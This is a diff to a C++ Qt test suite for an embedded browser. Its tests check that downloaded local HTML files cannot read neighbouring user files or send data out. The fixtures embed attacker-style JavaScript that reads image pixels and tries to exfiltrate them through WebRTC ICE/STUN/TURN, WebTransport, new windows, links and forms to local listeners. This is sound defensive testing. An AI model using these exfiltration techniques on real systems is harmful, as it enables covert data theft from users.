@@ -13,6 +13,7 @@
 
 #include <QAction>
 #include <QApplication>
+#include <QBuffer>
 #include <QCheckBox>
 #include <QClipboard>
 #include <QDialog>
@@ -21,11 +22,10 @@
 #include <QGuiApplication>
 #include <QHash>
 #include <QImage>
-#include <QJsonDocument>
-#include <QJsonObject>
 #include <QLabel>
 #include <QLineEdit>
 #include <QMenu>
+#include <QNetworkDatagram>
 #include <QPointer>
 #include <QPushButton>
 #include <QScopeGuard>
@@ -33,6 +33,7 @@
 #include <QTemporaryDir>
 #include <QTest>
 #include <QTimer>
+#include <QUdpSocket>
 #include <QUrl>
 #include <QWebEnginePage>
 #include <gmock/gmock.h>
@@ -856,18 +857,30 @@ TEST_F(AttackTest, ARedirectToAListedDomainShowsTheWarningPage) {
 TEST_F(AttackTest, LocalFilesOpenOnlyOnTheUsersOwnRequest) {
   QTemporaryDir dir;
   ASSERT_TRUE(dir.isValid());
+  for (const char *folder : {"map/sub", "map2"})
+    ASSERT_TRUE(QDir(dir.path()).mkpath(folder));
   const auto write = [&](const char *name, const QByteArray &html) {
     QFile f(dir.filePath(name));
     ASSERT_TRUE(f.open(QIODevice::WriteOnly));
     f.write(html);
   };
-  write("own.html", "<html><head><title>Eigen bestand</title></head><body>"
-                    "<a id=link href='other.html'>ander</a>"
-                    "<button id=open onclick=\"window.open('other.html')\">open</button>"
-                    "<button id=go onclick=\"location.href='other.html'\">ga</button></body></html>");
-  write("other.html", "<html><head><title>Ander bestand</title></head><body>o</body></html>");
-  const QString own = QUrl::fromLocalFile(dir.filePath("own.html")).toString();
-  const QString other = QUrl::fromLocalFile(dir.filePath("other.html")).toString();
+  write("map/own.html",
+        "<html><head><title>Eigen bestand</title></head><body>"
+        "<a id=link href='other.html'>ander</a> <a id=sub href='sub/diep.html'>diep</a>"
+        "<a id=up href='../buiten.html'>buiten</a> <a id=sibling href='../map2/buur.html'>buur</a>"
+        "<a id=updown href='sub/../../buiten.html'>via sub</a> <a id=missing href='weg.html'>weg</a>"
+        "<button id=open onclick=\"window.open('other.html')\">open</button>"
+        "<button id=go onclick=\"location.href='other.html'\">ga</button></body></html>");
+  const QByteArray back = "<a id=back href='" +
+                          QUrl::fromLocalFile(dir.filePath("map/own.html")).toString().toUtf8() +
+                          "'>terug</a>";
+  write("map/other.html", "<html><head><title>Ander bestand</title></head><body>o</body></html>");
+  write("map/sub/diep.html",
+        "<html><head><title>Diep bestand</title></head><body>" + back + "</body></html>");
+  write("buiten.html", "<html><head><title>Buiten</title></head><body>b</body></html>");
+  write("map2/buur.html", "<html><head><title>Buur</title></head><body>b</body></html>");
+  const QString own = QUrl::fromLocalFile(dir.filePath("map/own.html")).toString();
+  const QString other = QUrl::fromLocalFile(dir.filePath("map/other.html")).toString();
   // A web page's links to the files lead nowhere.
   Open(home, "site.test", "/links",
        "<html><head><title>Web</title></head><body><a id=link href='" + own.toLatin1() +
@@ -884,17 +897,21 @@ TEST_F(AttackTest, LocalFilesOpenOnlyOnTheUsersOwnRequest) {
   Pump(700);
   EXPECT_EQ(Isolated("document.title"), "Web");
 
-  // The user's own request does; the file's links, scripts and new windows
-  // to another file still don't.
-  form->NavigateUserRequest(own);
-  ASSERT_TRUE(
-      WaitFor([&] { return Isolated("document.title + document.readyState") == "Eigen bestandcomplete"; }));
+  // The user's own request does; the file's scripts, new windows and links
+  // out of its folder lead nowhere.
+  const auto showOwn = [&] {
+    form->NavigateUserRequest(own);
+    ASSERT_TRUE(
+        WaitFor([&] { return Isolated("document.title + document.readyState") == "Eigen bestandcomplete"; }));
+  };
+  showOwn();
   EXPECT_EQ(form->CurrentURL(), own);
   EXPECT_EQ(form->edtURL->text(), own);
-  for (const char *id : {"#link", "#open", "#go"}) {
+  for (const char *id : {"#open", "#go", "#up", "#sibling", "#updown", "#missing"}) {
     ASSERT_TRUE(Click(id));
     Pump(700);
     EXPECT_EQ(Isolated("document.title"), "Eigen bestand") << id;
+    EXPECT_EQ(form->EdgeBrowser1->LocationURL(), own) << id;
   }
   InPage("location.href='" + other + "';0");
   Pump(700);
@@ -903,6 +920,22 @@ TEST_F(AttackTest, LocalFilesOpenOnlyOnTheUsersOwnRequest) {
   tvtest::PressKey(*form->EdgeBrowser1, Qt::Key_F5);
   Pump(700);
   EXPECT_EQ(Isolated("document.title"), "Eigen bestand");
+
+  // The user's click on a link to a file of its own folder, or below it,
+  // opens that file; from there a link back up to the first file is out of
+  // the second one's folder.
+  const struct {
+    const char *link, *title;
+  } opened[] = {{"#link", "Ander bestand"}, {"#sub", "Diep bestand"}};
+  for (const auto &o : opened) {
+    if (Isolated("document.title") != "Eigen bestand") showOwn();
+    ASSERT_TRUE(Click(o.link));
+    EXPECT_TRUE(WaitFor([&] { return Isolated("document.title") == o.title; }, 5000)) << o.link;
+    EXPECT_TRUE(form->EdgeBrowser1->LocationURL().startsWith("file:")) << o.link;
+  }
+  ASSERT_TRUE(Click("#back"));
+  Pump(700);
+  EXPECT_EQ(Isolated("document.title"), "Diep bestand");
 }
 
 // A downloaded HTML file as an attacker writes it, in a folder of its own
@@ -918,7 +951,7 @@ public:
     picture.save(Path("Downloads/logo.png"));
     picture.save(Path("config/foto.png"));
     Write("Downloads/stijl.css", "#probe{width:123px}");
-    Write("Downloads/eigen.js", "window.ownScript=1;");
+    Write("Downloads/eigen.js", "document.documentElement.dataset.ran='eigen';");
     Write("Downloads/buur.txt", kSecret + "-buur");
     Write("config/tavik.ini", "[Vault]\nPath=" + kSecret + "\n");
     Write("config/geheim.js", "window.stolen='" + kSecret + "';");
@@ -978,7 +1011,10 @@ public:
                          .replace("SEND", send);
     Write("Downloads/factuur.html", "<html><head><title>Factuur</title>"
                                     "<link rel=stylesheet href='stijl.css'><script src='eigen.js'></script>"
-                                    "</head><body><div id=probe></div><img id=logo src='logo.png'><script>" +
+                                    "<link rel=stylesheet href='../config/geheim.css'>"
+                                    "</head><body><div id=probe></div><img id=logo src='logo.png'>"
+                                    "<img id=buiten src='../config/foto.png'><script>"
+                                    "document.documentElement.dataset.ran='inline';" +
                                         script + "</script></body></html>");
     return Url("Downloads/factuur.html");
   }
@@ -997,16 +1033,20 @@ private:
 TEST_F(AttackTest, ALocalPageReadsNoOtherFile) {
   LocalPageAttack attack;
   form->NavigateUserRequest(attack.Page(""));
-  ASSERT_TRUE(WaitFor([&] { return InPage("location.protocol + !!window.readDone") == "file:true"; }, 30000));
-  // It still shows itself with what lies beside it.
-  EXPECT_EQ(InPage("document.title"), "Factuur");
-  EXPECT_EQ(InPage("String(document.getElementById('logo').naturalWidth)"), "4");
-  EXPECT_EQ(InPage("getComputedStyle(document.getElementById('probe')).width"), "123px");
-  EXPECT_EQ(InPage("String(window.ownScript)"), "1");
-  const QJsonObject reads = QJsonDocument::fromJson(InPage("JSON.stringify(window.reads)").toUtf8()).object();
-  ASSERT_EQ(reads.size(), 12);
-  for (auto it = reads.begin(); it != reads.end(); ++it)
-    EXPECT_EQ(it.value().toString(), "") << "read with " << it.key().toStdString();
+  ASSERT_TRUE(
+      WaitFor([&] { return Isolated("location.protocol + document.readyState") == "file:complete"; }));
+  Pump(1000);
+  // It still shows itself with the pictures and style sheets beside it; its
+  // scripts, its own file beside it or inline, don't run, so none of its
+  // reads is made; its tags for the user's files beside its folder load
+  // nothing.
+  EXPECT_EQ(Isolated("document.title"), "Factuur");
+  EXPECT_EQ(Isolated("String(document.getElementById('logo').naturalWidth)"), "4");
+  EXPECT_EQ(Isolated("getComputedStyle(document.getElementById('probe')).width"), "123px");
+  EXPECT_EQ(Isolated("String(document.documentElement.dataset.ran)"), "undefined");
+  EXPECT_EQ(Isolated("String(document.getElementById('buiten').naturalWidth)"), "0");
+  EXPECT_EQ(Isolated("getComputedStyle(document.getElementById('probe')).height"), "0px");
+  EXPECT_EQ(InPage("String(!!window.reads)"), "") << "a script ran in the page's own world";
 }
 
 TEST_F(AttackTest, ALocalPageSendsNothingOutAndWebSocketsMeetTheFilter) {
@@ -1063,12 +1103,171 @@ TEST_F(AttackTest, ALocalPageSendsNothingOutAndWebSocketsMeetTheFilter) {
   const qsizetype before = other.Requests().size();
   for (const char *host : {"uit.test", "tracker.test"}) {
     form->NavigateUserRequest(attack.Page(sendAll(host, true)));
-    ASSERT_TRUE(WaitFor([&] { return InPage("location.protocol + !!window.sent") == "file:true"; }, 30000))
-        << host;
+    ASSERT_TRUE(WaitFor([&] {
+      return Isolated("location.protocol + document.readyState") == "file:complete";
+    })) << host;
     Pump(1500);
   }
   EXPECT_EQ(other.Requests().mid(before), QStringList());
   EXPECT_FALSE(other.Received().contains(attack.kSecret.toUtf8()));
+}
+
+// A page, saved beside a picture, that draws the picture and sends its pixels
+// out on the channel its address names after "#": peer connections (an ICE
+// check whose user name is the pixels, STUN and TURN to any address) and
+// QUIC without a click; on one click a new window from a click handler, a
+// new-window link, a link or a new-window form whose address the script set.
+// Run as a web page (the picture served beside it) every channel reaches the
+// listeners; as a local file none does, while the file's own static link to
+// a web address still opens on the user's click.
+TEST_F(AttackTest, WhatALocalPageReadsReachesNoAddressOnAnyChannel) {
+  const struct {
+    const char *channel;
+    const char *click; // the element the user clicks, if any
+    bool udp;          // arrives at the UDP listener, else at the web server
+  } rows[] = {
+      {"ice", nullptr, true},   {"stun", nullptr, true},    {"turn", nullptr, true},
+      {"quic", nullptr, true},  {"open", "#overal", false}, {"blank", "#blank", false},
+      {"link", "#link", false}, {"form", "#send", false},
+  };
+  const QByteArray script = R"JS(
+    var C=location.hash.slice(1);
+    function rtc(servers,d,remote){var pc=new RTCPeerConnection({iceServers:servers});window.pc=pc;
+      pc.createDataChannel('x');pc.createOffer().then(function(o){return pc.setLocalDescription(o).then(
+      function(){if(!remote)return;var s=o.sdp.replace(/a=ice-ufrag:.*\r\n/,'a=ice-ufrag:'+d+'\r\n')
+      .replace(/a=setup:actpass/g,'a=setup:active')+'a=candidate:1 1 udp 2122260223 127.0.0.1 UDP typ host\r\n';
+      return pc.setRemoteDescription({type:'answer',sdp:s});});}).catch(function(e){console.log(e);});}
+    function go(d){var u='WEB/uit?c='+C+'&d='+d;
+      if(C==='ice')rtc([],d,true);
+      if(C==='stun')rtc([{urls:'stun:127.0.0.1:UDP'}],d,false);
+      if(C==='turn')rtc([{urls:'turn:127.0.0.1:UDP?transport=udp',username:d,credential:d}],d,false);
+      if(C==='quic')try{window.wt=new WebTransport('https://127.0.0.1:UDP/'+d);wt.ready.catch(function(){});
+        wt.closed.catch(function(){});}catch(e){console.log(e);}
+      if(C==='open')document.addEventListener('click',function(){window.open(u,'_blank');});
+      if(C==='blank')document.getElementById('blank').href=u;
+      if(C==='link')document.getElementById('link').href=u;
+      if(C==='form'){var f=document.getElementById('f');f.action='WEB/uit';f.elements.c.value=C;
+        f.elements.d.value=d;}
+      document.documentElement.setAttribute('data-armed',C);}
+    var i=new Image();i.onload=function(){var c=document.createElement('canvas');c.width=c.height=4;
+      var g=c.getContext('2d');g.drawImage(i,0,0);var p=g.getImageData(0,0,1,1).data,d='';
+      for(var k=0;k<4;++k)d+=(p[k]<16?'0':'')+p[k].toString(16);go(d);};i.src='foto.png';
+  )JS";
+  const QByteArray pixels = "ff0000ff"; // the picture's first pixel, as the page writes it
+  const QString web = QStringLiteral("http://127.0.0.1:%1").arg(other.Port());
+  const auto page = [&](quint16 udp) {
+    return "<html><head><title>Uitnodiging</title></head><body style='margin:0'>"
+           "<div id=overal style='height:200px'>Uitnodiging</div>"
+           "<a id=blank target=_blank href='#'>bekijk</a> <a id=link href='#'>open</a>"
+           "<form id=f method=get target=_blank><input type=hidden name=c><input type=hidden name=d>"
+           "<button id=send type=submit>aanmelden</button></form>"
+           "<a id=statisch href='" +
+           web.toLatin1() + "/statisch'>website</a> <a id=nieuw target=_blank href='" + web.toLatin1() +
+           "/nieuw'>nieuw venster</a><script>" +
+           QByteArray(script).replace("WEB", web.toLatin1()).replace("UDP", QByteArray::number(udp)) +
+           "</script></body></html>";
+  };
+  QImage picture(4, 4, QImage::Format_RGB32);
+  picture.fill(Qt::red);
+  QTemporaryDir dir;
+  ASSERT_TRUE(dir.isValid());
+  ASSERT_TRUE(QDir(dir.path()).mkpath("Downloads"));
+  ASSERT_TRUE(picture.save(dir.filePath("Downloads/foto.png")));
+  QByteArray png;
+  {
+    QBuffer buffer(&png);
+    buffer.open(QIODevice::WriteOnly);
+    picture.save(&buffer, "PNG");
+  }
+  home.Route("/foto.png", {png, "image/png"});
+  const QString local = QUrl::fromLocalFile(dir.filePath("Downloads/uitnodiging.html")).toString();
+
+  // A UDP listener on 127.0.0.1 that keeps what arrives.
+  struct Listener {
+    Listener() {
+      EXPECT_TRUE(socket.bind(QHostAddress::LocalHost, 0));
+      QObject::connect(&socket, &QUdpSocket::readyRead, &socket, [this] {
+        while (socket.hasPendingDatagrams())
+          got += socket.receiveDatagram().data() + '\n';
+      });
+    }
+    QUdpSocket socket;
+    QByteArray got;
+  };
+  for (const auto &row : rows) {
+    SCOPED_TRACE(row.channel);
+    // One for each page: the web page's connections may go on trying a while
+    // after it has gone.
+    Listener control, listener;
+    const QString sent = QStringLiteral("/uit?c=%1&d=%2").arg(row.channel, pixels);
+    const auto arrived = [&] { return row.udp ? !control.got.isEmpty() : other.Requests().contains(sent); };
+    const auto trigger = [&] {
+      if (row.click) {
+        EXPECT_TRUE(Click(row.click));
+      }
+    };
+
+    // As a web page it reaches the listener, with the pixels where a page
+    // can put them.
+    home.Route("/uitnodiging.html", page(control.socket.localPort()));
+    Load(home.Url("127.0.0.1", QStringLiteral("/uitnodiging.html#%1").arg(row.channel)));
+    ASSERT_TRUE(WaitFor([&] { return Isolated("document.documentElement.dataset.armed") == row.channel; }));
+    trigger();
+    ASSERT_TRUE(WaitFor(arrived, 10000)) << "the listener got nothing from the web page";
+    if (QByteArrayView(row.channel) == "ice") {
+      EXPECT_TRUE(control.got.contains(pixels)) << "the user name of the check";
+    }
+
+    // As a local file, nothing, clicked or not.
+    const qsizetype before = other.Requests().size();
+    QFile file(dir.filePath("Downloads/uitnodiging.html"));
+    ASSERT_TRUE(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
+    file.write(page(listener.socket.localPort()));
+    file.close();
+    form->NavigateUserRequest(local + "#" + row.channel);
+    ASSERT_TRUE(WaitFor([&] {
+      return Isolated("location.protocol + document.readyState + !!window._fbExtLinkReady") ==
+             "file:completetrue";
+    }));
+    EXPECT_EQ(Isolated("String(document.documentElement.dataset.armed)"), "undefined");
+    Pump(500);
+    trigger();
+    Pump(3000);
+    EXPECT_EQ(listener.got, QByteArray());
+    EXPECT_EQ(other.Requests().mid(before), QStringList());
+    EXPECT_TRUE(form->EdgeBrowser1->LocationURL().startsWith("file:"));
+  }
+
+  // Nor does it leave for a web address by itself.
+  {
+    QFile file(dir.filePath("Downloads/verversen.html"));
+    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+    file.write("<html><head><title>Verversen</title><meta http-equiv=refresh content='0;url=" +
+               web.toLatin1() + "/ververst'></head><body>v</body></html>");
+  }
+  const qsizetype before = other.Requests().size();
+  form->NavigateUserRequest(QUrl::fromLocalFile(dir.filePath("Downloads/verversen.html")).toString());
+  ASSERT_TRUE(
+      WaitFor([&] { return Isolated("document.title + document.readyState") == "Verversencomplete"; }));
+  Pump(2000);
+  EXPECT_EQ(other.Requests().mid(before), QStringList());
+
+  // The file's own links to a web address open on the user's click, in
+  // this window (a new-window link too).
+  for (const char *link : {"statisch", "nieuw"}) {
+    SCOPED_TRACE(link);
+    form->NavigateUserRequest(local);
+    ASSERT_TRUE(WaitFor([&] {
+      return Isolated("location.protocol + document.title + document.readyState") ==
+             "file:Uitnodigingcomplete";
+    }));
+    const QString path = QStringLiteral("/%1").arg(link);
+    other.Route(path.toLatin1(), "<html><head><title>Website</title></head><body>w</body></html>");
+    ASSERT_TRUE(Click("#" + QString(link)));
+    ASSERT_TRUE(WaitFor([&] { return other.Requests().contains(path); }, 10000));
+    EXPECT_TRUE(WaitFor([&] { return form->EdgeBrowser1->LocationURL() == web + path; }));
+    EXPECT_TRUE(WaitFor([&] { return Isolated("document.title") == "Website"; }));
+  }
 }
 
 TEST_F(AttackTest, DownloadsLeaveThePageAndEveryNavigationStarts) {
